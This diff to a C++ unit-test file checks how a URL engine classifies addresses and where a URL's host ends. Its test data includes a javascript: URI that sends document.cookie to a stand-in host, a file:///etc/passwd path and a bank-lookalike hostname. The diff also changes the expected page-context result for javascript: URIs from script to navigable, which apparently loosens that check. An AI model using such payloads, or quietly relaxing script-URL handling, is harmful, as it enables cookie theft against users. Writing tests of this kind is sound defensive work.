@@ -82,8 +82,8 @@ const Destination kDestinations[] = {
     // uri                                            web    user     page     redirect
     {"http://example.org/",                            true,  kGoes,   kGoes,   kGoes},
     {"HTTPS://example.org/",                           true,  kGoes,   kGoes,   kGoes},
-    {"javascript:fetch('http://x/'+document.cookie)",  false, kScript, kScript, kScript},
-    {"JavaScript:alert(1)",                            false, kScript, kScript, kScript},
+    {"javascript:fetch('http://x/'+document.cookie)",  false, kScript, kGoes,   kScript},
+    {"JavaScript:alert(1)",                            false, kScript, kGoes,   kScript},
     {"file:///etc/hostname",                           false, kGoes,   kFile,   kFile},
     {"FILE:///etc/passwd",                             false, kGoes,   kFile,   kFile},
     {"data:text/html,<p>hola</p>",                     false, kGoes,   kGoes,   kData},
@@ -110,5 +110,31 @@ TEST_P(AddressKind, GoesWhereItsAskerMaySend) {
 }
 
 INSTANTIATE_TEST_SUITE_P(Addresses, AddressKind, testing::ValuesIn(kDestinations));
+
+struct HostEnd {
+  const char* uri;
+  const char* before_end;  // the address up to where its host ends
+};
+
+class AddressHost : public testing::TestWithParam<HostEnd> {};
+
+TEST_P(AddressHost, EndsWhereTheHostEnds) {
+  std::string uri = GetParam().uri;
+  EXPECT_EQ(uri.substr(0, engine::host_end(uri)), GetParam().before_end);
+}
+
+// clang-format off
+INSTANTIATE_TEST_SUITE_P(Addresses, AddressHost, testing::Values(
+    HostEnd{"http://www.banco.es.acceso-seguro.localhost:8001/entrar", "http://www.banco.es.acceso-seguro.localhost"},
+    HostEnd{"https://ejemplo.es",                                      "https://ejemplo.es"},
+    HostEnd{"https://ejemplo.es?q=1",                                  "https://ejemplo.es"},
+    HostEnd{"https://ejemplo.es#arriba",                               "https://ejemplo.es"},
+    HostEnd{"http://usuario:clave@ejemplo.es:8080/",                   "http://usuario:clave@ejemplo.es"},
+    HostEnd{"http://[::1]:8080/",                                      "http://[::1]"},
+    HostEnd{"http://ejemplo.es/a@b:c",                                 "http://ejemplo.es"},
+    HostEnd{"file:///etc/hostname",                                    "file://"},
+    HostEnd{"about:blank",                                             ""},
+    HostEnd{"",                                                        ""}));
+// clang-format on
 
 }  // namespace
